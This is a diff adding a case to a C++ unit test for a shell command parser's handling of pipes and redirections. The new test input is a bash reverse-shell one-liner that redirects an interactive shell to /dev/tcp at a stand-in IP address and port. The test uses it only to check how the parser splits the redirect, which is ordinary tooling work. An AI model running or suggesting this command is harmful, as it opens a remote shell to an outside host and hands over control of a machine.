@@ -102,6 +102,13 @@ TEST(CommandWalk, PipesAndRedirections) {
   EXPECT_EQ(tr.redirects[0].target.value, "out");
   EXPECT_EQ(tr.redirects[1].op, RedirectOp::Duplicate);
   EXPECT_EQ(tr.redirects[1].fd, 2u);
+  // The grammar reads `>& FILE 0>&1` as one redirect with two destinations, the "0" of
+  // the next one included: the first is the file.
+  const LineCommands shell = walk("bash -i >& /dev/tcp/203.0.113.5/4444 0>&1");
+  ASSERT_EQ(shell.commands.size(), 1u);
+  ASSERT_FALSE(shell.commands[0].command.redirects.empty());
+  EXPECT_EQ(shell.commands[0].command.redirects[0].op, RedirectOp::Write);
+  EXPECT_EQ(shell.commands[0].command.redirects[0].target.value, "/dev/tcp/203.0.113.5/4444");
 }
 
 TEST(CommandWalk, HeredocsAndHereStrings) {
